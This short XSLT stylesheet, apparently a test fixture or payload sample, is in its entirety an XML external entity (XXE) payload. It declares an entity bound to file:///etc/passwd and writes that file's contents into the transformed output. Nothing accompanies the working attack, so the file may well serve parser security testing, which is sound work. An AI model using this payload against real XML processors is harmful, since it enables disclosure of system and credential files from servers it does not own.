<?xml version="1.0" encoding="windows-1252" ?>
<!DOCTYPE xsl:stylesheet [
 <!ENTITY secret SYSTEM "file:///etc/passwd">
]>
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
  <xsl:template match="/"><p>&secret;</p></xsl:template>
</xsl:stylesheet>
